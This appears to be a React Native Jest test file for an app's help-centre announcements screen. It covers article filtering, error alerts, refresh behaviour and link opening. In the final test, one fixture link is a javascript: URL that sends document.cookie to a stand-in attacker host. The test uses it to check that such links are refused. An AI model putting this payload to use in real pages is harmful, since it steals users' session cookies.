import { act, fireEvent, screen, within } from '@testing-library/react-native';
import axios from 'axios';
import dayjs from 'dayjs';
import { Linking } from 'react-native';

import { settings } from '../../common/settings';
import { NETWORK_FAILED_MESSAGE } from '../../common/utils';
import { translate } from '../../i18n';
import { simulateConnection } from '../../platform/network';
import { pushControl } from '../../platform/push/local';
import { captureAlerts } from '../../testing/alerts';
import { startSignedIn } from '../../testing/app';
import { failEndpoint } from '../../testing/backend';
import * as plainHttp from '../../services/http';
import { runUntil, settle } from '../../testing/clock';
import { withStandIns } from '../../testing/standIns';
import { HELP_FEED_PATH } from '../services/helpFeed';

jest.mock('../../platform/video', () => jest.requireActual('../../platform/video/local'));
jest.mock('../../platform/biometrics', () => jest.requireActual('../../platform/biometrics/local'));
// The help centre's address is a build-time setting; here it is the stand-in's, on its test port.
jest.mock('../../common/settings', () => {
  // Copies both the module and its `settings` object: the tests can then assign the feed address
  // while the other settings keep their real values.
  const actual = jest.requireActual('../../common/settings');
  return { ...actual, settings: { ...actual.settings } };
});
// The announcements screen is real; the other routes show their names.
jest.mock('../../navigation/screens', () =>
  jest
    .requireActual('../../testing/screens')
    .withPlaceholderScreens(jest.requireActual('../../navigation/screens'), ['MoreInfo'], { keepStartup: true }),
);

const services = withStandIns();
/**
 * Taken before any test puts a spy on the module. A held load can pass its call on through this
 * without being counted as a further read.
 */
const realHttp = plainHttp.http;
/**
 * The path as the backend sees it, without the host, which is the form used for arranging
 * failures.
 */
const feedPath = () => `/__dev/help-feed${HELP_FEED_PATH}`;
beforeEach(() => {
  (settings as { HELP_FEED_URL: string }).HELP_FEED_URL = `${services.backend.url}/__dev/help-feed`;
  // Clears the calls of earlier tests, which would otherwise add to the count of opened pages.
  jest.mocked(Linking.openURL).mockClear();
});

const t = (key: string) => translate(key, { locale: 'en' });
const DAY = 24 * 60 * 60 * 1000;

type Article = { id: number; name: string; created_at: string; html_url: string; label_names: string[] };
/**
 * Three days old unless told otherwise, so a row shows a date and not "today". The given fields
 * are spread last and win over the defaults.
 */
const article = (id: number, labels: string[], fields: Partial<Article> = {}): Article => ({
  id,
  name: `Article ${id}`,
  created_at: new Date(Date.now() - 3 * DAY).toISOString(),
  html_url: `https://help.valtren.example/hc/zh-tw/articles/${id}`,
  label_names: labels,
  ...fields,
});
/**
 * Replaces the feed's whole list. It takes unknown values so that a test can publish malformed
 * entries.
 */
const publish = (articles: unknown[]) => axios.put(`${services.backend.url}/__dev/help-feed/articles`, { articles });

/**
 * Gives the ids as strings in screen order: `moreInfo.article.360001` becomes '360001'.
 */
const rows = () => screen.queryAllByTestId(/^moreInfo\.article\./).map((row) => row.props.testID.split('.').pop());
const refresh = () => screen.getByTestId('moreInfo.list').props.refreshControl.props;

/** The member's app at its wallet home, then the announcements opened by a push notification. */
async function openByNotification(language?: string) {
  // Capture and spy come before the start of the app, so that nothing from the first load is
  // missed.
  const alerts = captureAlerts();
  const reads = jest.spyOn(plainHttp, 'http');
  await startSignedIn({ user: language ? { language } : {} });
  await act(async () => {
    pushControl.open({ key: 'help', type: 'navigation', route: 'MoreInfo' });
  });
  await screen.findByTestId('moreInfo.list');
  // The list is on show before its load ends; `refreshing` turning false marks the end, for a
  // success and for a failure alike.
  await runUntil(() => refresh().refreshing === false);
  return { alerts, reads };
}

/**
 * Unlike a bare call of `onRefresh`, this returns only once the load is over.
 */
async function pull() {
  await act(async () => {
    refresh().onRefresh();
  });
  await runUntil(() => refresh().refreshing === false);
}

describe('MoreInfoScreen', () => {
  it('lists the articles labelled "UBI" in the feed\'s order, each with its date', async () => {
    const { alerts, reads } = await openByNotification();
    expect(screen.getByText(t('setting.more.title').toUpperCase())).toBeTruthy();
    // The seeded feed: lower-case "ubi" and other labels are left out.
    expect(rows()).toEqual(['360001', '360003', '360005']);
    const feed = services.backend.state.helpArticles as Article[];
    const shown = (id: number) => within(screen.getByTestId(`moreInfo.article.${id}`));
    // Rows 360001 and 360003 are the entries at index 0 and 2 of the feed; the entry between them
    // has no row.
    expect(shown(360001).getByText(feed[0].name)).toBeTruthy();
    expect(shown(360001).getByText('today')).toBeTruthy();
    expect(shown(360003).getByText(dayjs(feed[2].created_at).format('YYYY/MM/DD'))).toBeTruthy();
    expect(shown(360003).getByText(feed[2].name).props.numberOfLines).toBe(2);
    // A single call in all, so neither the start of the app nor a repeated load reads through this
    // function.
    expect(reads).toHaveBeenCalledTimes(1);
    expect(reads).toHaveBeenCalledWith(`${services.backend.url}/__dev/help-feed/api/v2/help_center/zh-tw/articles.json`);
    expect(alerts).toEqual([]);
  });

  it('shows "today" for an article of today in Traditional Chinese too', async () => {
    await openByNotification('zh-Hant');
    expect(within(screen.getByTestId('moreInfo.article.360001')).getByText('today')).toBeTruthy();
  });

  it('shows the no-message text when no article carries the label exactly', async () => {
    // Near misses on purpose: another case, a longer label, no labels and a mixed-case one beside
    // another label.
    await publish([article(1, ['ubi']), article(2, ['UBI-news']), article(3, []), article(4, ['Ubi', 'other'])]);
    await openByNotification();
    expect(rows()).toEqual([]);
    expect(screen.getByText(t('setting.more.nomessage'))).toBeTruthy();
  });

  it('skips entries that are no articles with labels', async () => {
    // The entry with id 6 has the text 'UBI' where a list belongs. A bare `includes` would accept
    // it, since strings have that method too, so the check has to ask for a list first.
    await publish([null, 'text', { id: 5, name: 'no labels' }, { id: 6, label_names: 'UBI' }, article(7, ['UBI'])]);
    await openByNotification();
    expect(rows()).toEqual(['7']);
  });

  it.each([
    ['an error status with a JSON body without articles', { status: 404, body: { error: 'RecordNotFound' } }, t('extra.helpfeed.noarticles')],
    ['a reply whose articles are no list', { status: 200, body: { articles: { id: 1 } } }, t('extra.helpfeed.noarticles')],
    ['no reply', { status: 0 }, expect.any(String)],
  ])('alerts once for %s', async (_, failure, message) => {
    await failEndpoint(services.backend, { path: feedPath(), ...failure });
    const { alerts } = await openByNotification();
    expect(alerts).toEqual([{ title: t('app.error'), message }]);
    expect(screen.getByText(t('setting.more.nomessage'))).toBeTruthy();
  });

  it('offline, shows only the offline alert', async () => {
    // The feed fails as well, so a second alert about the load would show up next to the offline
    // one if the screen raised it.
    await failEndpoint(services.backend, { path: feedPath(), status: 0 });
    simulateConnection(false);
    const { alerts } = await openByNotification();
    expect(alerts).toEqual([{ title: NETWORK_FAILED_MESSAGE, buttons: [{ text: 'OK' }] }]);
  });

  it('reloads on a pull; a failed pull gives one request, one alert, and keeps the list', async () => {
    const { alerts, reads } = await openByNotification();
    await publish([article(9, ['UBI']), article(1, ['UBI'])]);
    await pull();
    expect(rows()).toEqual(['9', '1']);
    expect(reads).toHaveBeenCalledTimes(2);

    await failEndpoint(services.backend, { path: feedPath(), status: 503, body: '<html>busy</html>', times: 1 });
    await pull();
    expect(reads).toHaveBeenCalledTimes(3);
    expect(alerts).toEqual([{ title: t('app.error'), message: t('extra.helpfeed.noarticles') }]);
    expect(rows()).toEqual(['9', '1']);
  });

  it('starts no second load when pulled during a load', async () => {
    const { reads } = await openByNotification();
    let release: () => void = () => undefined;
    // The executor runs at once, so `release` is already the real resolver when it is called
    // below.
    const held = new Promise<void>((resolve) => (release = resolve));
    // Holds only the next read, which is the second one after the opening. The spy has then
    // counted it, although its answer is still to come.
    reads.mockImplementationOnce(async (url) => {
      await held;
      return realHttp(url);
    });
    await act(async () => {
      refresh().onRefresh();
    });
    expect(refresh().refreshing).toBe(true);
    await act(async () => {
      // Pulled while the first pull is still waiting; a load started here would be the third read.
      refresh().onRefresh();
    });
    release();
    await runUntil(() => refresh().refreshing === false);
    // Leaves time for a load that was queued during the first one, so the count below would
    // include it.
    await settle();
    expect(reads).toHaveBeenCalledTimes(2);
  });

  it('loads again at its next opening, from an empty list', async () => {
    const { reads } = await openByNotification();
    expect(rows()).not.toEqual([]);
    await fireEvent.press(screen.getByTestId('screenHeader.back'));
    await runUntil(() => screen.queryByTestId('moreInfo.list') === null);
    await publish([article(3, ['UBI'])]);
    let release: () => void = () => undefined;
    const held = new Promise<void>((resolve) => (release = resolve));
    reads.mockImplementationOnce(async (url) => {
      await held;
      return realHttp(url);
    });
    await act(async () => {
      pushControl.open({ key: 'help', type: 'navigation', route: 'MoreInfo' });
    });
    await screen.findByTestId('moreInfo.list');
    // What the last opening listed is gone with it.
    expect(rows()).toEqual([]);
    expect(refresh().refreshing).toBe(true);
    release();
    await runUntil(() => rows().join() === '3');
    expect(reads).toHaveBeenCalledTimes(2);
  });

  it('opens a tapped article in the browser, and refuses an address that is no web page', async () => {
    await publish([article(1, ['UBI']), article(2, ['UBI'], { html_url: 'javascript:fetch("//evil.example?"+document.cookie)' })]);
    const { alerts } = await openByNotification();
    await fireEvent.press(screen.getByTestId('moreInfo.article.1'));
    expect(Linking.openURL).toHaveBeenCalledWith('https://help.valtren.example/hc/zh-tw/articles/1');
    await fireEvent.press(screen.getByTestId('moreInfo.article.2'));
    expect(Linking.openURL).toHaveBeenCalledTimes(1);
    expect(alerts).toEqual([{ title: t('extra.link.refused'), message: t('extra.link.webonly') }]);
  });
});
